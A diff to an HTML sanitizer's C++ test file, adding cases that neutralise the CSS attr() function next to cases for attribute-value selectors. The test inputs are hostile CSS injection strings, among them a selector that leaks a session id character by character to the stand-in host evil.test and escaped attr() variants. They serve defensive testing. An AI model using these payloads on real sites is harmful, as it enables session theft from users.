@@ -94,7 +94,7 @@ TEST(HtmlSanitizeHostile, FormSubmissionAttributesRemoved) {
 
 // Selectors that match on attribute values would let a style read the
 // front end's URLs (the session id among them) character by character;
-// without their '[' they leave their rule invalid.
+// without their '[' they leave their rule invalid.  attr() goes as well.
 TEST(HtmlSanitizeHostile, AttributeValueSelectorsNeutralised) {
     const Case cases[] = {
         {"<style>img[src^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>",
@@ -105,6 +105,9 @@ TEST(HtmlSanitizeHostile, AttributeValueSelectorsNeutralised) {
         {"<style>img[src/**/^=x]{}</style>", "<style>imgxsrc/**/^=x]{}</style>"},
         {"<style>img\\5b src^=x]{}</style>", "<style>imgxxx src^=x]{}</style>"},
         {"<div style=\"color:red;[src^=x]{}\"></div>", "<div style=\"color:red;xsrc^=x]{}\"></div>"},
+        // nor does attr() show a value as text (for a font per character)
+        {"<style>td::after{content:attr(background)}</style>", "<style>td::after{content:xxxxxbackground)}</style>"},
+        {"<p style=\"--x:A\\74tr(src url)\">", "<p style=\"--x:xxxxxxxsrc url)\">"},
         // selectors on the presence of an attribute stay
         {"<style>a[href]{color:red} td[align] {margin:0}</style>", nullptr},
     };
